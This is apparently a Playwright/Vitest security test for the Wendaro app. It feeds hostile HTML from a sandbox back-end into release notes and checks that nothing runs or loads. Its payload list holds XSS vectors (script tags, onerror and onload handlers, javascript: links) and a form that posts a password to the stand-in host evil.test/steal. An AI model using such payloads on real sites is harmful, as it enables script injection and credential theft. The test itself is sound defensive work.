import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { BASE, startRoad, windowIds, type Road } from './harness';

// Hostile markup sent by the back-end into rich text and plain text: nothing may run, the app's
// window must stay where it is, and no host but the sandbox's is asked for anything but a picture.
const MARK = 'parent.__xss=(parent.__xss||0)+1';
const PAYLOADS: [string, string][] = [
  ['script tag', `<script>${MARK}</script>`],
  ['event handler', `<img src="x" onerror="${MARK}">`],
  ['javascript: link', `<a href="javascript:${MARK}">js 链接</a>`],
  ['entity-encoded link', `<a href="&#106;avascript:${MARK}">实体链接</a>`],
  ['srcdoc', `<iframe srcdoc="<script>parent.${MARK}</script>"></iframe>`],
  ['SVG', `<svg onload="${MARK}"><script>${MARK}</script></svg>`],
  [
    'form',
    '<form action="http://evil.test/steal" method="post"><input type="password" name="p" value="x"><button>提交表单</button></form>',
  ],
  ['base', '<base href="http://evil.test/">'],
  ['target', '<a href="about" target="_top">顶层链接</a>'],
  ['protocol-relative link', '<a href="//evil.test/x">双斜线链接</a>'],
  ['web address', '<a href="https://evil.test/page">外部链接</a>'],
  ['CSS', '<style>@import url(http://evil.test/a.css); body{display:none}</style>'],
  ['stylesheet', '<link rel="stylesheet" href="http://evil.test/b.css">'],
  ['CSS background', '<p style="background:url(http://evil.test/c.png);position:fixed;inset:0">盖住页面</p>'],
  ['picture', '<img src="http://pictures.test/ok.png" alt="远程图片">'],
];

describe('hostile text from the back-end', () => {
  let road: Road;
  const foreign: { url: string; type: string }[] = [];
  const dialogs: string[] = [];

  beforeAll(async () => {
    road = await startRoad('hostile', { launch: 'about_item0' });
    const sandboxHost = new URL(road.sandbox.origin).host;
    await road.page.context().route('**/*', (route) => {
      const req = route.request();
      const url = new URL(req.url());
      if (url.host === sandboxHost || url.protocol === 'data:' || url.protocol === 'blob:') return route.continue();
      // The outside browser (a tab of its own) may load what it likes; the app may not.
      let fromApp = true;
      try {
        fromApp = req.frame().page() === road.page;
      } catch {
        // A navigation of a tab that is opening (the outside browser) has no frame yet.
        fromApp = req.isNavigationRequest() && req.redirectedFrom() === null ? false : true;
      }
      if (fromApp) foreign.push({ url: req.url(), type: req.resourceType() });
      return route.fulfill({ status: 404, body: '' });
    });
    road.page.on('dialog', (d) => {
      dialogs.push(d.message());
      void d.dismiss();
    });
    const versions = road.sandbox.state.db.startup_versions as Record<string, unknown>[];
    versions.splice(0, versions.length, {
      version_code: '<img src=x onerror="parent.__xss=1">',
      version_note: PAYLOADS.map(([, html]) => html).join('\n'),
      version_date: '<b>2026-12-30</b>',
    });
  });
  afterAll(async () => {
    await road?.close();
  });

  it('runs nothing, keeps the app window and the app page where they are, and fetches only pictures', async () => {
    await road.page.reload();
    const notes = await road.win(BASE);
    await notes.getByText('外部链接').waitFor();
    // Plain text fields show the markup as text.
    await notes.getByText('Wendaro<img src=x onerror="parent.__xss=1">主要更新').waitFor();
    await notes.getByText('<b>2026-12-30</b>').waitFor();
    await road.shot('release-notes-payloads');
    const appUrl = road.page.url();
    const pageUrl = notes.url();
    for (const name of ['js 链接', '实体链接', '双斜线链接', '外部链接', '顶层链接']) {
      const link = notes.getByText(name);
      if ((await link.count()) === 0) continue;
      const popup = road.page
        .context()
        .waitForEvent('page', { timeout: 1500 })
        .catch(() => null);
      await link.click();
      const opened = await popup;
      if (opened) {
        // Only a web address goes to the outside browser, in a tab of its own.
        expect(name).toBe('外部链接');
        await opened.close();
      }
      await road.page.waitForTimeout(200);
      expect(road.page.url()).toBe(appUrl);
      expect((await road.win(BASE)).url()).toBe(pageUrl);
    }
    const outside = await road.page.evaluate(() =>
      (window as unknown as { __wendaroShell: { log: { kind: string; data: { url?: string } }[] } }).__wendaroShell.log
        .filter((e) => e.kind === 'openURL')
        .map((e) => e.data.url),
    );
    expect(outside).toEqual(['https://evil.test/page']);
    // The in-app link opens the app's own page in a window of its own.
    expect(await windowIds(road)).toContain('about');
    const rich = notes.locator('.rich-text');
    expect(await rich.locator('form, input, button, base, style, link, iframe, svg, meta').count()).toBe(0);
    expect(await notes.locator('p:has-text("盖住页面")').getAttribute('style')).toBeNull();
    const ran = await road.page.evaluate(() => (window as unknown as { __xss?: number }).__xss ?? 0);
    expect(ran).toBe(0);
    expect(dialogs).toEqual([]);
    expect(foreign.filter((r) => r.type !== 'image')).toEqual([]);
  });
});
